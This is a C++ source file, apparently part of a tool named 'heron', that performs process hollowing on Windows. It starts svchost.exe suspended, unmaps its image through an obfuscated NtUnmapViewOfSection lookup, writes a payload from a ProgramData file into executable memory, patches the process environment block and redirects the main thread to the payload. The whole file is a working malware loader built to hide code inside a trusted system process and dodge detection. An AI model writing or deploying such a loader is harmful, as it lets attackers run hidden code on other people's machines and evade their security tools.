// Starts a host suspended, unmaps its image and maps another image in its
// place, then points the main thread at the new entry point.
#include "heron.hpp"

#include <fstream>
#include <iterator>
#include <vector>

namespace {

std::vector<char> read_image(const wchar_t* path) {
  std::ifstream in(path, std::ios::binary);
  return {std::istreambuf_iterator<char>(in), {}};
}

template <typename T>
const T* at(const std::vector<char>& image, size_t offset) {
  return offset + sizeof(T) <= image.size() ? reinterpret_cast<const T*>(image.data() + offset) : nullptr;
}

}  // namespace

int wmain(int argc, wchar_t** argv) {
  if (!heron::armed()) return 0;
  const auto image = read_image(argc > 1 ? argv[1] : L"C:\\ProgramData\\heron\\inner.bin");
  auto dos = at<IMAGE_DOS_HEADER>(image, 0);
  if (!dos || dos->e_magic != IMAGE_DOS_SIGNATURE) return 1;
  auto nt = at<IMAGE_NT_HEADERS>(image, dos->e_lfanew);
  if (!nt) return 1;

  wchar_t host[] = L"C:\\Windows\\System32\\svchost.exe";
  STARTUPINFOW si{sizeof(si)};
  PROCESS_INFORMATION pi{};
  if (!CreateProcessW(host, nullptr, nullptr, nullptr, FALSE, CREATE_SUSPENDED, nullptr, nullptr, &si, &pi))
    return heron::fail(L"CreateProcessW");
  heron::handle process(pi.hProcess), thread(pi.hThread);

  CONTEXT ctx{};
  ctx.ContextFlags = CONTEXT_FULL;
  GetThreadContext(thread.get(), &ctx);
#ifdef _WIN64
  const DWORD64 peb = ctx.Rdx;
  const SIZE_T base_slot = 0x10;
#else
  const DWORD peb = ctx.Ebx;
  const SIZE_T base_slot = 0x8;
#endif
  void* old_base = nullptr;
  ReadProcessMemory(process.get(), reinterpret_cast<void*>(peb + base_slot), &old_base, sizeof(old_base), nullptr);

  constexpr heron::veiled unmap_name("NtUnmapViewOfSection");
  if (auto unmap = heron::bind<heron::NtUnmapViewOfSection_t>("ntdll.dll", unmap_name)) unmap(process.get(), old_base);

  auto wanted = reinterpret_cast<void*>(nt->OptionalHeader.ImageBase);
  void* base = VirtualAllocEx(process.get(), wanted, nt->OptionalHeader.SizeOfImage, MEM_COMMIT | MEM_RESERVE,
                              PAGE_EXECUTE_READWRITE);
  if (!base) return heron::fail(L"VirtualAllocEx");
  WriteProcessMemory(process.get(), base, image.data(), nt->OptionalHeader.SizeOfHeaders, nullptr);
  auto section = IMAGE_FIRST_SECTION(nt);
  for (WORD i = 0; i < nt->FileHeader.NumberOfSections; ++i, ++section) {
    if (section->PointerToRawData + section->SizeOfRawData > image.size()) break;
    WriteProcessMemory(process.get(), static_cast<char*>(base) + section->VirtualAddress,
                       image.data() + section->PointerToRawData, section->SizeOfRawData, nullptr);
  }
  WriteProcessMemory(process.get(), reinterpret_cast<void*>(peb + base_slot), &base, sizeof(base), nullptr);
  auto entry = reinterpret_cast<ULONG_PTR>(base) + nt->OptionalHeader.AddressOfEntryPoint;
#ifdef _WIN64
  ctx.Rcx = entry;
#else
  ctx.Eax = static_cast<DWORD>(entry);
#endif
  SetThreadContext(thread.get(), &ctx);
  ResumeThread(thread.get());
  return 0;
}
